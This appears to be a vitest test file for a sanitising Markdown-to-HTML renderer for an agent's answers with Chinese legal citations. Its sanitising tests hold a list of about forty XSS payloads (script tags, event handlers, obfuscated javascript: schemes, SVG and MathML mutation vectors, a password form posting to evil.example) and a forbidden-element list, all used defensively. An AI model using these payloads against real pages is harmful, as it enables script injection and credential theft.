/*
 * Follows an agent's answer from Markdown text to sanitised HTML. Code is cut out first so that
 * spans outside it can become links carrying their reference attributes, and a cursor may be added
 * to the text while it streams. Results are mostly parsed back into elements, so the checks
 * concern what a page would hold and not how the string is spelled. The sanitiser is shared module
 * state that one test removes, which is why it is reset after each sanitising test.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { AnswerMarkdown, CURSOR_HTML, renderAnswerHtml, spansToLinks, withCursor } from './index';
import { resetSanitizer } from './sanitize';
import { splitCodeSegments } from './codeSegments';

/**
 * Parsing decodes entities, so a check on an attribute sees the same value the browser would act
 * on. The root stays detached from the document.
 */
function dom(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = html;
  return root;
}

describe('AnswerMarkdown.parse', () => {
  // A single newline must become a br, where standard Markdown would treat it as a space.
  it('renders Markdown with line breaks kept and bare addresses linked', () => {
    const root = dom(AnswerMarkdown.parse('**要点**\n第二行 https://example.com/a'));
    expect(root.querySelector('strong')?.textContent).toBe('要点');
    expect(root.querySelector('br')).not.toBeNull();
    expect(root.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a');
  });

  it('treats absent text as empty', () => {
    expect(AnswerMarkdown.parse(undefined)).toBe('');
    expect(AnswerMarkdown.parse(null)).toBe('');
  });

  // One newline sits between the attributes and another inside the link text, so matching has to
  // cross lines in both places.
  it('turns spans into links that keep their reference attributes, across lines', () => {
    const text = '依据<span law="中华人民共和国民法典"\nnum="第五百七十七条">《民法典》\n第577条</span>。';
    const link = dom(AnswerMarkdown.parse(text)).querySelector('a');
    expect(link?.getAttribute('law')).toBe('中华人民共和国民法典');
    expect(link?.getAttribute('num')).toBe('第五百七十七条');
    expect(link?.textContent).toContain('第577条');
  });

  // The last case has no closing fence, as happens midway through streaming; its span must still
  // count as code. Reading textContent decodes the escaped markup, so the literal span text is
  // compared.
  it.each([
    ['a fenced block', '```html\n<span case="(2020)京01民终1号">案</span>\n```'],
    ['inline code', '写作 `<span case="1">x</span>` 即可'],
    ['a fenced block still streaming', '```\n<span case="1">x</span>'],
  ])('leaves references inside %s as code', (_label, text) => {
    const root = dom(AnswerMarkdown.parse(text));
    expect(root.querySelector('a')).toBeNull();
    expect(root.querySelector('code')?.textContent).toContain('<span case=');
  });

  // "Note:" has the shape of an address scheme, yet a title is plain text and must survive,
  // whereas website-url and website-logo are held to address rules in the sanitising tests.
  it('keeps web references with titles that look like schemes', () => {
    const html = AnswerMarkdown.parse(
      '<span website-title="Note: 合同法解读" website-url="https://law.example.cn/x" website-logo="https://law.example.cn/logo.png" website-name="无">[1]</span>',
    );
    const link = dom(html).querySelector('a');
    expect(link?.getAttribute('website-title')).toBe('Note: 合同法解读');
    expect(link?.getAttribute('website-url')).toBe('https://law.example.cn/x');
    expect(link?.getAttribute('website-logo')).toBe('https://law.example.cn/logo.png');
    expect(link?.getAttribute('website-name')).toBe('无');
  });
});

describe('cursor', () => {
  // The child selector requires the cursor inside the paragraph, so it follows the last word
  // instead of starting a line of its own.
  it('is drawn at the end of the text', () => {
    const html = renderAnswerHtml('正在回答', true);
    expect(html).toContain('正在回答');
    expect(dom(html).querySelector('p > i.cursor')).not.toBeNull();
    expect(renderAnswerHtml('正在回答', false)).not.toContain('cursor');
  });

  // The open fence is closed before the cursor is appended; otherwise its tag would be shown as
  // code. The exact textContent proves that nothing but the source line and its newline is in the
  // block.
  it('follows a code block that is still open instead of being printed in it', () => {
    expect(withCursor('```js\nconst a = 1')).toBe(`\`\`\`js\nconst a = 1\n\`\`\`\n${CURSOR_HTML}`);
    const root = dom(renderAnswerHtml('```js\nconst a = 1', true));
    expect(root.querySelector('code')?.textContent).toBe('const a = 1\n');
    expect(root.querySelector('i.cursor')).not.toBeNull();
  });

  // With the fence already closed, another one would open a new, empty block, so the cursor is
  // appended directly.
  it('does not close a block that is already closed', () => {
    expect(withCursor('```\na\n```')).toBe(`\`\`\`\na\n\`\`\`${CURSOR_HTML}`);
  });

  it('is drawn alone while nothing has arrived yet', () => {
    expect(dom(renderAnswerHtml('', true)).querySelector('i.cursor')).not.toBeNull();
  });
});

describe('code segments', () => {
  // Joining the pieces gives back the input, newlines included, so nothing is lost when the
  // segments are put together again.
  it('cuts fenced and inline code from the text around it', () => {
    expect(splitCodeSegments('a `b` c\n```\nd\n```\ne')).toEqual([
      { code: false, text: 'a ' },
      { code: true, text: '`b`' },
      { code: false, text: ' c\n' },
      { code: true, text: '```\nd\n```' },
      { code: false, text: '\ne' },
    ]);
  });

  // Two spans in one text catch a greedy match, which would run from the first opening tag to the
  // last closing one. The newline after the second tag name comes out as a space.
  it('turns each span into a link up to the nearest closing tag', () => {
    expect(spansToLinks('<span a="1">x</span> and <span\nb="2">y</span>')).toBe(
      '<a a="1">x</a> and <a b="2">y</a>',
    );
  });
});

describe('sanitising', () => {
  // The last test of this group takes the sanitiser away; without this reset the change would
  // carry over to later tests.
  afterEach(() => resetSanitizer());

  // Hostile answers: whatever an agent (or a page it quotes) might slip into the text.
  const HOSTILE: [string, string][] = [
    ['script element', '<script>alert(1)</script>正文'],
    ['script in Markdown', '正文\n\n<script src="https://evil.example/x.js"></script>'],
    ['event handler on image', '<img src="https://x.example/a.png" onerror="alert(1)">'],
    ['event handler on span turned link', '<span law="a" num="b" onclick="alert(1)">法</span>'],
    ['event handler on any element', '<p onmouseover="alert(1)" onfocus=alert(1) autofocus>p</p>'],
    ['javascript: Markdown link', '[点我](javascript:alert(1))'],
    ['javascript: Markdown link with entities', '[点我](jav&#x61;script:alert(1))'],
    ['javascript: Markdown autolink', '<javascript:alert(1)>'],
    ['javascript: HTML link', '<a href="javascript:alert(1)">x</a>'],
    ['javascript: HTML link, upper case and spaces', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
    [
      'entity-encoded scheme',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
    ],
    ['hex entities with tab', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['newline inside the scheme', '<a href="java\nscript:alert(1)">x</a>'],
    ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['data: image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['data: Markdown image', '![x](data:image/png;base64,iVBORw0KGgo=)'],
    [
      'javascript: in a reference address',
      '<span website-title="t" website-url="javascript:alert(1)" website-logo="javascript:alert(2)">1</span>',
    ],
    ['svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['svg script', '<svg><script>alert(1)</script></svg>'],
    [
      'svg animate href',
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>',
    ],
    ['svg use with data', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
    [
      'svg foreignObject',
      '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
    ],
    [
      'MathML href',
      '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
    ],
    [
      'MathML mutation',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    ],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['iframe', '<iframe src="https://evil.example"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    [
      'object and embed',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
    ],
    [
      'form',
      '<form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form>',
    ],
    ['form attribute on button', '<button formaction="javascript:alert(1)">x</button>'],
    ['style element', '<style>body{display:none}</style>正文'],
    [
      'style attribute',
      '<p style="position:fixed;inset:0;background:url(https://evil.example/p.png)">覆盖</p>',
    ],
    ['class injection', '<div class="van-overlay van-popup cursor">覆盖</div>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    [
      'base and link',
      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
    ],
    ['template', '<template><script>alert(1)</script></template>'],
    ['id clobbering', '<img id="platform" name="cookie" src="https://x.example/a.png">'],
    ['srcset', '<img src="https://x.example/a.png" srcset="javascript:alert(1) 1x">'],
    ['target', '<a href="https://example.com" target="_top">x</a>'],
  ];

  // template is listed itself because querySelectorAll does not look into a template's content, so
  // a script in there would go unnoticed.
  const FORBIDDEN_ELEMENTS =
    'script, style, iframe, frame, frameset, object, embed, form, input, button, textarea, select, svg, math, meta, base, link, template, noscript, animate, use, foreignObject';

  // Checks the parsed tree against rules that do not depend on the sample, so a new hostile entry
  // needs no expectations of its own.
  function assertInert(root: HTMLElement) {
    expect(root.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0);
    for (const element of root.querySelectorAll('*')) {
      for (const attribute of element.attributes) {
        const name = attribute.name.toLowerCase();
        // The prefix covers event handlers without naming them; the message tells which element
        // and attribute broke the rule.
        expect(name.startsWith('on'), `${element.tagName} ${name}`).toBe(false);
        expect([
          'style',
          'id',
          'name',
          'srcset',
          'target',
          'formaction',
          'xlink:href',
          'action',
        ]).not.toContain(name);
        // The address must start with one of these schemes, so relative addresses and leading
        // spaces fail as well. Removing the attribute altogether passes.
        if (['href', 'src', 'website-url', 'website-logo'].includes(name)) {
          expect(attribute.value).toMatch(/^(https?:|tel:|mailto:)/i);
        }
        // The first class has to be the cursor's or a code language's: "van-overlay van-popup
        // cursor" would fail if it were kept whole.
        if (name === 'class') expect(attribute.value).toMatch(/^(cursor|language-[\w-]+)( |$)/);
      }
    }
  }

  it.each(HOSTILE)('leaves nothing executable of a %s', (_label, text) => {
    const html = AnswerMarkdown.parse(text);
    const root = dom(html);
    assertInert(root);
    // Markup the agent wrote may still be shown as text, escaped; never as markup.
    expect(html).not.toMatch(/<(script|iframe|svg|math|form|style)/i);
  });

  // Sanitising must not work by dropping everything. The samples are joined into one answer, some
  // with unclosed tags, and the reference and links after them still have to come through.
  it('keeps the reference attributes and safe links of the same corpus around them', () => {
    const text =
      HOSTILE.map(([, t]) => t).join('\n\n') +
      '\n\n<span law="民法典" num="第一条" case="(2021)沪01民终2号" onclick="x()">引用</span> [官网](https://example.com) [电话](tel:4000000000) [邮件](mailto:a@example.com)';
    const root = dom(AnswerMarkdown.parse(text));
    assertInert(root);
    // Another sample also turns into a link with law and num, so the case attribute is what
    // singles out the reference added at the end.
    const reference = [...root.querySelectorAll('a')].find((a) => a.hasAttribute('case'));
    expect(reference?.getAttribute('num')).toBe('第一条');
    expect(reference?.getAttribute('case')).toBe('(2021)沪01民终2号');
    const hrefs = [...root.querySelectorAll('a[href]')].map((a) => a.getAttribute('href'));
    // Links from the samples may survive too, so the list is only required to contain these three.
    expect(hrefs).toEqual(
      expect.arrayContaining(['https://example.com', 'tel:4000000000', 'mailto:a@example.com']),
    );
    // No sample sets loading, so the value has to be added during rendering.
    expect(root.querySelector('img')?.getAttribute('loading')).toBe('lazy');
  });

  // Passing null stands for a sanitiser that is unavailable. The tag must then appear as readable
  // characters, which textContent shows after decoding the escapes, and no image element may
  // exist.
  it('fails closed: without a sanitiser the text is shown escaped', () => {
    resetSanitizer(null);
    const html = AnswerMarkdown.parse('<img src=x onerror=alert(1)>\n**b**');
    const root = dom(html);
    expect(root.querySelector('img')).toBeNull();
    expect(root.textContent).toContain('<img src=x onerror=alert(1)>');
  });
});
